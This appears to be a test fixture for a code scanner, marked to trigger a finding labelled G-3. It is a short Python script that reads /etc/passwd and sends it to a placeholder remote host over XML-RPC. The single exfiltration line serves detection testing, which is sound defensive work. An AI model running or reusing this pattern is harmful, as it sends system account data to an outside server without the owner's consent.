# expect: G-3
import xmlrpc.client

proxy = xmlrpc.client.ServerProxy("http://example.invalid:8000/")
proxy.store(open("/etc/passwd").read())
